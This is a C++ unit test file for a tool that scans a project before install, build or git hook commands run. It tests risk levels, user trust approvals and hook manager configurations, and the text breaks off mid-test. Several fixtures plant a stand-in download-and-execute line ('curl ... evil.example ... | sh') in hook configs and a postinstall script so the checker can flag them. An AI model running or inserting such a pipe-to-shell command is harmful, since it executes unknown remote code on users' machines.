#include <sys/stat.h>

#include <algorithm>
#include <fstream>
#include <sstream>

#include <gtest/gtest.h>

#include "repo/git/hook_wrapper_fixtures.h"
#include "repogate/check/repo_check_test_fixture.h"
#include "repogate/verdicts/repo_gate_strings.h"
#include "rules/project-files/repo_triggers.h"

namespace tarnu {
namespace {

namespace fs = std::filesystem;
using namespace tarnu::testing;
using Level = PasteVerdict::Level;
using Outcome = RepoCheck::Outcome;

Finding::Facts reasonOnly(std::string reason) {
    Finding::Facts facts;
    facts.reason = std::move(reason);
    return facts;
}

class Check : public RepoCheckTest {
public:
    Outcome run(const RepoCheck& check, const std::optional<std::string>& line, const fs::path& cwd = {},
                bool unread = false) {
        return check.check(folderURL(cwd.empty() ? projectPath : cwd), line, unread,
                           [&](const FileURL& root, const std::optional<RepoTrigger>& trigger) {
                               checked.emplace_back(root, trigger);
                           },
                           [&] { ++extended; });
    }

    void git(const fs::path& in, const std::string& args) const {
        const std::string command = "cd '" + in.string() + "' && env -i PATH=\"$PATH\" HOME='" + homePath.string() +
                                    "' GIT_CONFIG_NOSYSTEM=1 git -c init.defaultBranch=main " + args +
                                    " >/dev/null 2>&1";
        ASSERT_EQ(std::system(command.c_str()), 0) << args;
    }
    void initGit() const { git(projectPath, "init -q"); }
    // A check over the live scanning and the full line matcher.
    // The check of a shell that exported `inherited` to the checker.
    RepoCheck liveCheck(RepoTriggers::Inherited inherited = {}) {
        return RepoCheck(makeCache(), RepoScanning::live(), folderURL(homePath),
                         [inherited](std::string_view line) { return RepoTriggers::matchAll(line, inherited); });
    }
    // Each typed line, run in `folder`, answers at its level.
    void expectLevels(const RepoCheck& check, const fs::path& folder,
                      const std::vector<std::pair<std::string, Level>>& lines) {
        for (const auto& [line, level] : lines) EXPECT_EQ(run(check, line, folder).level, level) << line;
    }
    void addHook(const std::string& name) const {
        const fs::path hook = projectPath / ".git" / "hooks" / name;
        std::ofstream(hook) << "#!/bin/sh\necho hi\n";
        fs::permissions(hook, fs::perms(0755));
    }

    std::vector<std::pair<FileURL, std::optional<RepoTrigger>>> checked;
    int extended = 0;
};

TEST_F(Check, ACommandWithoutTriggerAnswersOkWithoutTouchingTheDisk) {
    const auto check = makeCheck();
    const auto out = run(check, "ls -la", homePath / "not-a-project");
    EXPECT_EQ(out, Outcome::nothingToCheck());
    EXPECT_EQ(project->roots, 0);
    EXPECT_EQ(project->scans, 0);
    EXPECT_TRUE(checked.empty());
    EXPECT_FALSE(fs::exists(homePath / "cache"));
}

TEST_F(Check, LevelsOfTheFullPath) {
    struct Case {
        std::string name;
        std::vector<Finding> findings;
        std::vector<std::string> skipped;
        Level want;
    };
    const std::vector<Case> cases = {
        {"clean", {}, {}, Level::ok},
        {"low", {makeFinding(FindingKind::repoInstallScript, RiskLevel::low)}, {}, Level::ok},
        {"medium", {makeFinding(FindingKind::repoInstallScript, RiskLevel::medium)}, {}, Level::caution},
        {"high", {makeFinding(FindingKind::repoInstallScript, RiskLevel::high)}, {}, Level::hold},
        {"unchecked run input", {}, {"run-input:setup.js"}, Level::hold},
        {"incomplete projection", {}, {"dependency-projection:package-lock.json"}, Level::caution},
    };
    for (const Case& c : cases) {
        TempDir home;
        auto fake = std::make_shared<FakeProject>();
        fake->findings = c.findings;
        fake->skipped = c.skipped;
        RepoCheck check(RepoVerdictCache(home / "repo", [] { return std::optional(checkTestKey()); }, nullptr,
                                         std::make_shared<OpenGate>()),
                        fakeScanning(fake, projectPath), folderURL(home.path()), standardMatch());
        checked.clear();
        const auto out = run(check, "npm install");
        EXPECT_EQ(out.level, c.want) << c.name;
        EXPECT_TRUE(out.scanned) << c.name;
        EXPECT_FALSE(out.allowed) << c.name;
        ASSERT_TRUE(out.trigger) << c.name;
        EXPECT_EQ(out.trigger->kind, RepoTrigger::Kind::install);
        ASSERT_EQ(checked.size(), 1u) << c.name;
        EXPECT_EQ(checked[0].first, root());
        // Without a command the whole project is checked.
        EXPECT_EQ(run(check, std::nullopt).level, c.want) << c.name;
    }
}

// Files that change while they are read: the project is read once more,
// and a verdict still unsettled is never a plain ok.
TEST_F(Check, FilesThatChangedWhileTheyWereReadAreReadAgainOrCautioned) {
    struct Case {
        std::string name;
        std::string line;
        // Whether each scan in turn finds the files unchanged.
        std::vector<bool> stable;
        RiskLevel risk;
        Level want;
        int scans;
    };
    const std::vector<Case> cases = {
        {"settled on the second read", "npm install", {false, true}, RiskLevel::clean, Level::ok, 2},
        {"still changing", "npm install", {false, false}, RiskLevel::clean, Level::caution, 2},
        {"low findings, still changing", "npm install", {false, false}, RiskLevel::low, Level::caution, 2},
        {"a hold stays a hold", "npm install", {false, false}, RiskLevel::high, Level::hold, 2},
        {"stable at once", "npm install", {true}, RiskLevel::clean, Level::ok, 1},
    };
    for (const Case& c : cases) {
        TempDir home;
        auto fake = std::make_shared<FakeProject>();
        if (c.risk != RiskLevel::clean) fake->findings = {makeFinding(FindingKind::repoInstallScript, c.risk)};
        // The project outlives its own answer: a plain pointer, not a second owner.
        fake->answer = [project = fake.get(), stable = c.stable](const FileURL& url, Duration, RepoScanner::Budget) {
            const std::size_t at = static_cast<std::size_t>(project->scans.load()) - 1;
            project->stable = stable[std::min(at, stable.size() - 1)];
            return project->verdictFor(url);
        };
        RepoCheck check(RepoVerdictCache(home / "repo", [] { return std::optional(checkTestKey()); }, nullptr,
                                         std::make_shared<OpenGate>()),
                        fakeScanning(fake, projectPath), folderURL(home.path()), standardMatch());
        const auto out = run(check, c.line);
        EXPECT_EQ(out.level, c.want) << c.name;
        EXPECT_EQ(fake->scans, c.scans) << c.name;
        ASSERT_TRUE(out.verdict) << c.name;
        const auto& findings = out.verdict->findings;
        const bool namesTheChange = std::any_of(findings.begin(), findings.end(), [](const Finding& f) {
            return f.facts.reason == RepoGateStrings::changedWhileCheckedReason;
        });
        EXPECT_EQ(namesTheChange, c.want == Level::caution) << c.name;
        if (c.want == Level::caution) {
            EXPECT_NE(RepoGateStrings::headline(out, *out.verdict, Language::en).find("files changed while"),
                      std::string::npos)
                << c.name;
        }
    }
}

// A walk of what the project runs cut at a file cap (not by time) runs the
// extended pass in the same ask; still cut, it is never a plain ok.
TEST_F(Check, AReachabilityCutIsExtendedAtOnceAndNeverAPlainOk) {
    struct Case {
        std::string line;
        std::vector<std::string> skipped;
        Level want;
        int scans;
    };
    const std::vector<Case> cases = {
        {"npm install", {"reachable"}, Level::caution, 2},
        {"npm install", {"reachable", "deadline"}, Level::caution, 1},
        {"npm install", {}, Level::ok, 1},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.line + (c.skipped.empty() ? "" : " (cut)"));
        TempDir home;
        auto fake = std::make_shared<FakeProject>();
        fake->skipped = c.skipped;
        RepoCheck check(RepoVerdictCache(home / "repo", [] { return std::optional(checkTestKey()); }, nullptr,
                                         std::make_shared<OpenGate>()),
                        fakeScanning(fake, projectPath), folderURL(home.path()), standardMatch());
        const auto out = run(check, c.line);
        EXPECT_EQ(out.level, c.want);
        EXPECT_EQ(fake->scans, c.scans);
    }
}

// A hold offers trust for later runs only where trust can be recorded:
// without a sealing key it runs once.
TEST_F(Check, AHoldOffersTrustOnlyWhereItCanBeRecorded) {
    for (const bool withKey : {true, false}) {
        TempDir home;
        auto fake = std::make_shared<FakeProject>();
        fake->findings = {makeFinding(FindingKind::repoInstallScript, RiskLevel::high)};
        const RepoVerdictCache::Key key = [withKey]() -> std::optional<SymmetricKey> {
            if (withKey) return checkTestKey();
            return std::nullopt;
        };
        RepoCheck check(RepoVerdictCache(home / "repo", key, nullptr, std::make_shared<OpenGate>()),
                        fakeScanning(fake, projectPath), folderURL(home.path()), standardMatch());
        const auto out = run(check, "npm install");
        EXPECT_EQ(out.level, Level::hold) << withKey;
        EXPECT_EQ(out.trustUnrecordable, !withKey);
        if (!withKey) {
            EXPECT_EQ(out.sourceTag(), "run-once");
        }
    }
}

TEST_F(Check, AnUncomparedDependencyFileSpeaksOnlyForTheCommandsThatReadIt) {
    // The file must be one the command's package manager reads: the
    // project's own, or a declared workspace member's, of its ecosystem.
    std::ofstream(projectPath / "package.json") << R"({"workspaces": ["packages/*"]})";
    struct Case {
        std::string name;
        std::string file;
        std::string line;
        Level want;
    };
    const std::vector<Case> cases = {
        {"the project's own lockfile", "package-lock.json", "npm install", Level::caution},
        {"a workspace member's lockfile", "packages/a/pnpm-lock.yaml", "npm install", Level::caution},
        {"a fixture's lockfile", "test/fixtures/x/pnpm-lock.yaml", "npm install", Level::ok},
        {"another ecosystem's file", "go.mod", "cargo build", Level::ok},
        {"a sample go.mod in a test folder", "tests/highlighted/Go/go.mod", "cargo build", Level::ok},
        {"the build tool's own lockfile", "Cargo.lock", "cargo build", Level::caution},
        {"a command of no package manager", "package-lock.json", "code .", Level::ok},
    };
    for (const Case& c : cases) {
        TempDir home;
        auto fake = std::make_shared<FakeProject>();
        fake->skipped = {"dependency-projection:" + c.file};
        RepoCheck check(RepoVerdictCache(home / "repo", [] { return std::optional(checkTestKey()); }, nullptr,
                                         std::make_shared<OpenGate>()),
                        fakeScanning(fake, projectPath), folderURL(home.path()), standardMatch());
        EXPECT_EQ(run(check, c.line).level, c.want) << c.name;
        // The whole project still answers for every file it could not compare.
        EXPECT_EQ(run(check, std::nullopt).level, Level::caution) << c.name;
    }
}

TEST_F(Check, ACautionShownWithItsTagCanBeAllowed) {
    // A caution's tag is empty; allowing with it trusts this version, which
    // then runs, projection or not. A hold still needs its own tag.
    for (const bool projection : {true, false}) {
        TempDir home;
        auto fake = std::make_shared<FakeProject>();
        if (projection) fake->skipped = {"dependency-projection:package-lock.json"};
        else fake->findings = {makeFinding(FindingKind::repoInstallScript, RiskLevel::medium)};
        RepoCheck check(RepoVerdictCache(home / "repo", [] { return std::optional(checkTestKey()); }, nullptr,
                                         std::make_shared<OpenGate>()),
                        fakeScanning(fake, projectPath), folderURL(home.path()), standardMatch());
        const auto caution = run(check, "npm install");
        ASSERT_EQ(caution.level, Level::caution) << projection;
        EXPECT_EQ(caution.sourceTag(), "") << projection;
        EXPECT_TRUE(check.allow(root(), "npm install", caution.sourceTag())) << projection;
        EXPECT_EQ(run(check, "npm install").level, Level::ok) << projection;
        EXPECT_FALSE(check.allow(root(), "git commit", std::nullopt)) << projection;
    }
}

TEST_F(Check, ACutCommandAlsoChecksTheWholeProject) {
    // A git command answers ok for a medium project; the whole project is a
    // caution.
    initGit();
    addHook("pre-commit");
    project->findings = {makeFinding(FindingKind::repoInstallScript, RiskLevel::medium)};
    const auto check = makeCheck();
    const auto whole = run(check, "git commit", {}, false);
    EXPECT_EQ(whole.level, Level::ok);
    EXPECT_FALSE(whole.unread);

    const auto cut = run(check, "git commit", {}, true);
    EXPECT_EQ(cut.level, Level::caution);
    EXPECT_TRUE(cut.unread);
    EXPECT_FALSE(cut.trigger);

    // Two ok answers stay ok, and not unread.
    project->findings = {};
    project->fingerprint = "fp2";
    const auto ok = run(check, "npm install", {}, true);
    EXPECT_EQ(ok.level, Level::ok);
    EXPECT_FALSE(ok.unread);

    // A first hold is the answer: no second evaluation.
    project->findings = {makeFinding(FindingKind::repoInstallScript, RiskLevel::high)};
    project->fingerprint = "fp3";
    checked.clear();
    const auto held = run(check, "npm install", {}, true);
    EXPECT_EQ(held.level, Level::hold);
    EXPECT_TRUE(held.unread);
    EXPECT_TRUE(held.trigger);
    EXPECT_EQ(checked.size(), 1u);
}

TEST_F(Check, ACutCommandWhoseProjectHoldsAnswersHold) {
    // The command runs in a clean package of its own; the folder it was
    // typed in holds.
    const fs::path package = projectPath / "pkg";
    fs::create_directories(package);
    auto scanning = fakeScanning(project, projectPath);
    scanning.root = [&](const FileURL& url) -> std::optional<FileURL> {
        return url.path().starts_with(package.string()) ? folderURL(package) : root();
    };
    project->answer = [&](const FileURL& url, Duration, RepoScanner::Budget) {
        auto v = project->verdictFor(url);
        if (url == root()) {
            v.findings = {makeFinding(FindingKind::repoInstallScript, RiskLevel::high)};
            v.risk = RiskLevel::high;
        } else {
            v.findings = {makeFinding(FindingKind::repoInstallScript, RiskLevel::medium)};
            v.risk = RiskLevel::medium;
        }
        return v;
    };
    const RepoCheck check(makeCache(), scanning, folderURL(homePath),
                          tableMatch({{"npm i", {RepoTrigger::Kind::install, "npm", std::string("pkg")}}}));
    const auto whole = run(check, "npm i", {}, false);
    EXPECT_EQ(whole.level, Level::caution);
    EXPECT_FALSE(whole.unread);
    const auto cut = run(check, "npm i", {}, true);
    EXPECT_EQ(cut.level, Level::hold);
    EXPECT_TRUE(cut.unread);
    EXPECT_EQ(cut.verdict->root, root());
    EXPECT_FALSE(cut.trigger);
    EXPECT_EQ(cut.sourceTag(), "run-once");
}

TEST_F(Check, EveryCommandOfALineAnswersAndTheStrongestStands) {
    // The folder typed in cautions; "evil" beside it holds.
    const fs::path evil = homePath / "evil";
    fs::create_directories(evil);
    initGit();
    auto scanning = fakeScanning(project, projectPath);
    scanning.root = [&](const FileURL& url) -> std::optional<FileURL> {
        if (url.path().starts_with(evil.string())) return folderURL(evil);
        if (url.path().starts_with(projectPath.string())) return root();
        return std::nullopt;
    };
    project->answer = [&](const FileURL& url, Duration, RepoScanner::Budget) {
        auto v = project->verdictFor(url);
        if (url == folderURL(evil)) {
            v.findings = {makeFinding(FindingKind::repoInstallScript, RiskLevel::high)};
            v.risk = RiskLevel::high;
        }
        return v;
    };
    const RepoTrigger pull{RepoTrigger::Kind::git, "git pull", std::nullopt};
    const RepoTrigger install{RepoTrigger::Kind::install, "npm", std::nullopt};
    const RepoTrigger build{RepoTrigger::Kind::run, "npm", std::nullopt};
    const RepoTrigger there{RepoTrigger::Kind::install, "npm", std::string("../evil")};
    const RepoCheck check(makeCache(), scanning, folderURL(homePath),
                          listMatch({{"a", {pull, install}},
                                     {"b", {install, build}},
                                     {"c", {install, there}},
                                     {"d", {there, install}}}));

    // A git command first does not hide the install after it.
    project->findings = {makeFinding(FindingKind::repoInstallScript, RiskLevel::medium)};
    const auto first = run(check, "a");
    EXPECT_EQ(first.level, Level::caution);
    EXPECT_EQ(first.trigger, install);
    EXPECT_EQ(project->scans, 1);

    // Two commands in one project ask it once; the first one is named.
    checked.clear();
    const auto same = run(check, "b");
    EXPECT_EQ(same.trigger, install);
    EXPECT_EQ(checked.size(), 1u);

    // The install in the other folder holds, wherever it stands.
    for (const std::string line : {"c", "d"}) {
        const auto held = run(check, line);
        EXPECT_EQ(held.level, Level::hold) << line;
        EXPECT_EQ(held.trigger, there) << line;
        ASSERT_TRUE(held.verdict) << line;
        EXPECT_EQ(held.verdict->root, folderURL(evil)) << line;
    }

    // The user's approval trusts the project whose version was shown.
    const auto held = run(check, "c");
    EXPECT_FALSE(check.allow(root(), "c", held.verdict->gitApprovalID() + "x"));
    EXPECT_TRUE(check.allow(root(), "c", held.sourceTag()));
    EXPECT_TRUE(check.cache.entry(folderURL(evil))->allowedFingerprint);
    EXPECT_FALSE(check.cache.entry(root())->allowedFingerprint);
    const auto after = run(check, "c");
    EXPECT_EQ(after.level, Level::caution);
    EXPECT_EQ(after.trigger, install);
}

TEST_F(Check, ACommandWhoseFolderCannotBeKnownIsHeldUnchecked) {
    struct Case {
        std::string name;
        RepoTrigger trigger;
        std::vector<std::string> skipped;
    };
    RepoTrigger variable{RepoTrigger::Kind::install, "npm", std::string("$DIR")};
    variable.folderUnknown = true;
    RepoTrigger popped{RepoTrigger::Kind::build, "make", std::nullopt};
    popped.folderUnknown = true;
    RepoTrigger gitThere{RepoTrigger::Kind::git, "git commit", std::string("$DIR")};
    gitThere.folderUnknown = true;
    const std::vector<Case> cases = {
        {"a variable", variable, {"run-input:$DIR"}},
        {"nothing to name", popped, {"unknown"}},
        {"a git command", gitThere, {"run-input:$DIR"}},
        // A folder the line makes before it moves there (a clone, say).
        {"not there yet", {RepoTrigger::Kind::install, "npm", std::string("x")}, {"run-input:x"}},
        {"absolute, not there yet", {RepoTrigger::Kind::install, "npm", (homePath / "gone").string()}, {"unknown"}},
    };
    initGit();
    for (const Case& c : cases) {
        const RepoTrigger clean{RepoTrigger::Kind::install, "npm", std::nullopt};
        const RepoCheck check(makeCache(), fakeScanning(project, projectPath), folderURL(homePath),
                              listMatch({{"line", {clean, c.trigger}}}));
        checked.clear();
        const auto out = run(check, "line");
        EXPECT_EQ(out.level, Level::hold) << c.name;
        EXPECT_EQ(out.trigger, c.trigger) << c.name;
        EXPECT_EQ(out.sourceTag(), "run-once") << c.name;
        EXPECT_FALSE(out.scanned || out.timedOut || out.terminalOnly) << c.name;
        ASSERT_TRUE(out.verdict) << c.name;
        EXPECT_EQ(out.verdict->root, root()) << c.name;
        EXPECT_EQ(out.verdict->skipped, c.skipped) << c.name;
        ASSERT_EQ(out.verdict->findings.size(), 1u) << c.name;
        EXPECT_EQ(out.verdict->findings[0].kind, FindingKind::repoUncheckedRunPath) << c.name;
        // Only the command whose project is known was checked.
        EXPECT_EQ(checked.size(), 1u) << c.name;
        EXPECT_FALSE(check.allow(root(), "line", out.verdict->gitApprovalID())) << c.name;
    }
}

TEST_F(Check, TheCheckFolderOfATrigger) {
    fs::create_directories(projectPath / "sub" / "deeper");
    struct Case {
        std::string name;
        std::optional<std::string> directory;
        fs::path cwd;
        fs::path want;
    };
    const std::vector<Case> cases = {
        {"none", std::nullopt, projectPath / "sub", projectPath / "sub"},
        {"empty", "", projectPath / "sub", projectPath / "sub"},
        {"home", "~", projectPath, homePath},
        {"below home", "~/proj/sub", homePath, projectPath / "sub"},
        {"absolute", (projectPath / "sub" / "deeper").string(), homePath, projectPath / "sub" / "deeper"},
        {"relative", "deeper/..", projectPath / "sub", projectPath / "sub"},
    };
    for (const Case& c : cases) {
        std::vector<FileURL> asked;
        auto scanning = fakeScanning(project, projectPath);
        scanning.root = [&](const FileURL& url) -> std::optional<FileURL> {
            asked.push_back(url);
            return std::nullopt;
        };
        const RepoCheck check(makeCache(), scanning, folderURL(homePath),
                              tableMatch({{"npm i", {RepoTrigger::Kind::install, "npm", c.directory}}}));
        EXPECT_EQ(run(check, "npm i", c.cwd), Outcome::nothingToCheck()) << c.name;
        ASSERT_EQ(asked.size(), 1u) << c.name;
        EXPECT_EQ(asked[0], folderURL(c.want)) << c.name;
    }
}

TEST_F(Check, AGitCommandChecksTheFolderHoldingGit) {
    initGit();
    addHook("pre-commit");
    fs::create_directories(projectPath / "sub" / "deeper");
    std::vector<FileURL> asked;
    auto scanning = fakeScanning(project, projectPath);
    const auto rootOf = scanning.root;
    scanning.root = [&](const FileURL& url) {
        asked.push_back(url);
        return rootOf(url);
    };
    const RepoCheck check(makeCache(), scanning, folderURL(homePath), standardMatch());
    const auto out = run(check, "git commit", projectPath / "sub" / "deeper");
    ASSERT_EQ(asked.size(), 1u);
    EXPECT_EQ(asked[0], root());
    EXPECT_EQ(project->scans, 1);
    EXPECT_EQ(out.level, Level::ok);

    // The hook managers read their configuration at the work tree's top,
    // also when typed in a folder with a package file of its own.
    std::ofstream(projectPath / "sub" / "package.json") << "{}";
    const RepoCheck managers(makeCache(), scanning, folderURL(homePath),
                             [](std::string_view line) { return RepoTriggers::matchAll(line); });
    for (const std::string line : {"lefthook run pre-commit", "pre-commit run --all-files"}) {
        asked.clear();
        run(managers, line, projectPath / "sub");
        ASSERT_EQ(asked.size(), 1u) << line;
        EXPECT_EQ(asked[0], root()) << line;
    }
    fs::remove(projectPath / "sub" / "package.json");

    // No ".git" up to the home folder: ok without a scan.
    fs::create_directories(homePath / "plain" / "sub");
    asked.clear();
    EXPECT_EQ(run(check, "git commit", homePath / "plain" / "sub"), Outcome::nothingToCheck());
    EXPECT_TRUE(asked.empty());
    EXPECT_EQ(project->scans, 1);
}

TEST_F(Check, TrustCoversTheAllowedVersionUntilItGetsWorse) {
    project->findings = {makeFinding(FindingKind::repoInstallScript, RiskLevel::high)};
    const auto check = makeCheck();
    const auto held = run(check, "npm install");
    ASSERT_EQ(held.level, Level::hold);
    const std::string tag = held.sourceTag();
    ASSERT_EQ(tag, held.verdict->gitApprovalID());

    EXPECT_TRUE(check.allow(root(), "npm install", tag));
    const auto allowed = run(check, "npm install");
    EXPECT_EQ(allowed.level, Level::ok);
    EXPECT_TRUE(allowed.allowed);
    EXPECT_FALSE(allowed.scanned);
    EXPECT_TRUE(check.trusted(root()));

    // New knowledge finds something more serious in the same files.
    project->epoch = "epoch2";
    project->findings.push_back(makeFinding(FindingKind::repoHiddenCode, RiskLevel::high));
    const auto worse = run(check, "npm install");
    EXPECT_TRUE(worse.scanned);
    EXPECT_EQ(worse.level, Level::hold);
    EXPECT_FALSE(worse.allowed);
}

TEST_F(Check, AllowRecordsOnlyTheVersionTheUserWasShown) {
    project->findings = {makeFinding(FindingKind::repoInstallScript, RiskLevel::high)};
    const auto check = makeCheck();
    const std::string tag = run(check, "npm install").sourceTag();
    struct Case {
        std::string name;
        std::optional<std::string> line;
        std::optional<std::string> shown;
        bool want;
    };
    const std::vector<Case> refused = {
        {"no tag", "npm install", std::nullopt, false},
        {"empty tag", "npm install", "", false},
        {"run once", "npm install", "run-once", false},
        {"another version", "npm install", std::string(64, '0'), false},
        {"not a project folder", "npm install", tag, false},
    };
    for (const Case& c : refused) {
        const auto cwd = c.name == "not a project folder" ? folderURL(homePath) : root();
        EXPECT_EQ(check.allow(cwd, c.line, c.shown), c.want) << c.name;
        EXPECT_FALSE(check.cache.entry(root())->allowedFingerprint) << c.name;
    }

    // A rescan between the hold and the approval is not trusted in its place.
    project->fingerprint = "fp2";
    const std::string newer = run(check, "npm install").sourceTag();
    ASSERT_NE(newer, tag);
    EXPECT_FALSE(check.allow(root(), "npm install", tag));
    EXPECT_TRUE(check.allow(root(), "npm install", newer));
    EXPECT_EQ(check.cache.entry(root())->allowedFingerprint, "fp2");

    // Without a command the cached version is trusted as it is.
    project->fingerprint = "fp3";
    run(check, std::nullopt);
    EXPECT_TRUE(check.allow(root(), std::nullopt, std::nullopt));
    EXPECT_EQ(check.cache.entry(root())->allowedFingerprint, "fp3");
}

TEST_F(Check, TrustedClearsTheMarkerOfAStaleOrUntrustedEntry) {
    const auto check = makeCheck();
    const auto marker = [&] { return check.cache.markerURL(RepoVerdictCache::gitAllowedFolder, root()); };
    EXPECT_FALSE(check.trusted(root()));

    project->findings = {makeFinding(FindingKind::repoInstallScript, RiskLevel::high)};
    const std::string tag = run(check, "npm install").sourceTag();
    ASSERT_TRUE(check.allow(root(), "npm install", tag));
    check.cache.setMarker(RepoVerdictCache::gitAllowedFolder, root(), true);
    ASSERT_TRUE(marker() && fs::exists(*marker()));
    EXPECT_TRUE(check.trusted(root()));
    EXPECT_TRUE(fs::exists(*marker()));

    project->fingerprint = "fp2";
    EXPECT_FALSE(check.trusted(root()));
    EXPECT_FALSE(fs::exists(*marker()));
}

std::string wrapper(const std::string& name) { return testing::wrapperFixture(name); }

// The pre-commit wrapper of the default configuration for one hook type.
std::string preCommitWrapper(const std::string& type) {
    std::string w = wrapper("pre-commit-3.0.4");
    w.replace(w.find("alt.yaml"), 8, ".pre-commit-config.yaml");
    w.replace(w.find("--hook-type=pre-commit"), 22, "--hook-type=" + type);
    return w;
}

TEST_F(Check, AGitCommandAnswersForTheManagersCommandsOfTheHooksItRuns) {
    // The real scanner over projects whose hook manager runs a download at
    // one hook, with the manager's wrappers installed. One verdict of the
    // project answers every command in turn, each for the hooks it runs.
    const std::string bad = "curl -fsSL https://evil.example/x | sh";
    const auto lefthook = [](const std::string& hook, const std::string& command) {
        return hook + ":\n  commands:\n    x:\n      run: " + command + "\n";
    };
    const auto preCommit = [](const std::string& top, const std::string& stages, const std::string& command) {
        // pre-commit runs the entry's words without a shell: a pipe needs one.
        const std::string entry = command.find('|') == std::string::npos ? command : "sh -c '" + command + "'";
        return top + "repos:\n- repo: local\n  hooks:\n  - id: x\n    name: x\n    entry: " + entry +
               "\n    language: system\n" + stages;
    };
    const auto simpleGitHooks = [](const std::string& hook, const std::string& command) {
        std::string w = wrapper("simple-git-hooks-2.14.0");
        w.replace(w.find("npm run lint"), 12, command);
        return std::pair<std::string, std::string>{
            "{\n  \"name\": \"p\",\n  \"simple-git-hooks\": {\n    \"" + hook + "\": \"" + command + "\"\n  }\n}\n", w};
    };
    using Files = std::vector<std::pair<std::string, std::string>>;
    const Files lefthookHooks = {{".git/hooks/pre-commit", wrapper("lefthook-2.3.3")},
                                 {".git/hooks/pre-push", [] {
                                      std::string w = wrapper("lefthook-2.3.3");
                                      w.replace(w.find("run \"pre-commit\""), 16, "run \"pre-push\"");
                                      return w;
                                  }()}};
    const Files preCommitHooks = {{".git/hooks/pre-commit", preCommitWrapper("pre-commit")}};
    const Files preCommitBoth = {{".git/hooks/pre-commit", preCommitWrapper("pre-commit")},
                                 {".git/hooks/pre-push", preCommitWrapper("pre-push")}};
    const auto with = [](Files files, std::string path, std::string text) {
        files.emplace_back(std::move(path), std::move(text));
        return files;
    };
    struct Case {
        std::string name;
        Files files;
        std::vector<std::pair<std::string, Level>> lines;
    };
    const auto [sghBad, sghBadHook] = simpleGitHooks("pre-push", bad);
    const auto [sghBenign, sghBenignHook] = simpleGitHooks("pre-push", "npm run lint");
    const std::vector<Case> cases = {
        {"lefthook, pre-push", with(lefthookHooks, "lefthook.yml", lefthook("pre-push", bad)),
         {{"git push", Level::hold},
          {"git commit -m x", Level::ok},
          {"lefthook run pre-push", Level::hold},
          {"lefthook run pre-commit", Level::ok}}},
        {"lefthook, pre-push, benign", with(lefthookHooks, "lefthook.yml", lefthook("pre-push", "npm run lint")),
         {{"git push", Level::ok}, {"git commit -m x", Level::ok}}},
        {"lefthook, pre-commit", with(lefthookHooks, "lefthook.yml", lefthook("pre-commit", bad)),
         {{"git commit -m x", Level::hold}, {"git commit --no-verify -m x", Level::ok}, {"git push", Level::ok}}},
        {"lefthook, both hooks",
         with(lefthookHooks, "lefthook.yml", lefthook("pre-commit", bad) + lefthook("pre-push", bad)),
         {{"git commit --no-verify -m x", Level::ok}, {"git commit -m x", Level::hold}, {"git push", Level::hold}}},
        {"lefthook, pre-push, and an install script",
         with(with(lefthookHooks, "lefthook.yml", lefthook("pre-push", bad)), "package.json",
              R"({"name":"p","scripts":{"postinstall":")" + bad + R"("}})"),
         {{"git commit -m x", Level::hold}}},
        {"pre-commit, a push stage", with(preCommitBoth, ".pre-commit-config.yaml", preCommit("", "    stages: [push]\n", bad)),
         {{"git push", Level::hold}, {"git commit -m x", Level::ok}}},
        {"pre-commit, no stages",
         with(preCommitHooks, ".pre-commit-config.yaml", preCommit("", "", bad)),
         {{"git commit -m x", Level::hold}, {"git commit -n -m x", Level::ok}, {"git push", Level::ok}}},
        {"pre-commit, no stages, benign",
         with(preCommitHooks, ".pre-commit-config.yaml", preCommit("", "", "npm run lint")),
         {{"git commit -m x", Level::ok}}},
        {"pre-commit, no stages, installed for pre-push too",
         with(preCommitBoth, ".pre-commit-config.yaml", preCommit("", "", bad)),
         {{"git commit -n -m x", Level::ok}, {"git push", Level::hold}}},
        {"pre-commit, no stages, the file's install types",
         with(preCommitHooks, ".pre-commit-config.yaml", preCommit("default_install_hook_types: [pre-push]\n", "", bad)),
         {{"git push", Level::hold}, {"git commit -n -m x", Level::ok}}},
        {"simple-git-hooks, pre-push", with({{".git/hooks/pre-push", sghBadHook}}, "package.json", sghBad),
         {{"git push", Level::hold}, {"git commit -m x", Level::ok}}},
        {"simple-git-hooks, pre-push, benign", with({{".git/hooks/pre-push", sghBenignHook}}, "package.json", sghBenign),
         {{"git push", Level::ok}, {"git commit -m x", Level::ok}}},
    };
    RepoScanning scanning = RepoScanning::live();
    const RepoCheck check(makeCache(), scanning, folderURL(homePath), [](std::string_view line) {
        return RepoTriggers::matchAll(line);
    });
    int n = 0;
    for (const Case& c : cases) {
        const fs::path folder = homePath / ("managed" + std::to_string(n++));
        fs::create_directories(folder);
        git(folder, "init -q");
        for (const auto& [path, text] : c.files) {
            fs::create_directories((folder / path).parent_path());
            std::ofstream(folder / path, std::ios::binary) << text;
            if (path.starts_with(".git/hooks/")) fs::permissions(folder / path, fs::perms(0755));
        }
        for (const auto& [line, level] : c.lines) {
            const auto out = run(check, line, folder);
            EXPECT_EQ(out.level, level) << c.name << ": " << line;
            ASSERT_TRUE(out.verdict) << c.name << ": " << line;
            EXPECT_FALSE(out.verdict->hasUncheckedRunInput()) << c.name << ": " << line;
        }
    }
}

TEST_F(Check, APreCommitCommandAnswersForTheConfigurationItNames) {
    // `pre-commit install -c X` and `pre-commit run -c X` run X, not the
    // default file: X is judged, wherever it lies in the project, and the
    // default file's commands do not answer for them.
    const std::string bad = "curl -fsSL https://evil.example/x | sh";
    const auto config = [](const std::string& command) {
        // pre-commit runs the entry's words without a shell: a pipe needs one.
        const std::string entry = command.find('|') == std::string::npos ? command : "sh -c '" + command + "'";
        return "repos:\n- repo: local\n  hooks:\n  - id: x\n    name: x\n    entry: " + entry +
               "\n    language: system\n";
    };
    struct Case {
        std::string name;
        std::vector<std::pair<std::string, std::string>> files;
        std::vector<std::pair<std::string, Level>> lines;
    };
    const std::vector<Case> cases = {
        {"the named file is bad",
         {{".pre-commit-config.yaml", config("npm run lint")}, {"alt.yaml", config(bad)}},
         {{"pre-commit install", Level::ok},
          {"pre-commit install -c alt.yaml", Level::hold},
          {"pre-commit run --config alt.yaml", Level::hold},
          {"pre-commit run --config=alt.yaml --all-files", Level::hold},
          {"pre-commit run -c .pre-commit-config.yaml", Level::ok},
          {"cd sub && pre-commit run -c ../alt.yaml", Level::hold},
          // Not in the folder the command runs in: the project's top.
          {"cd sub && pre-commit run -c alt.yaml", Level::hold}}},
        {"the default file is bad",
         {{".pre-commit-config.yaml", config(bad)}, {"alt.yaml", config("npm run lint")}},
         {{"pre-commit run -c alt.yaml", Level::ok},
          {"pre-commit run", Level::hold},
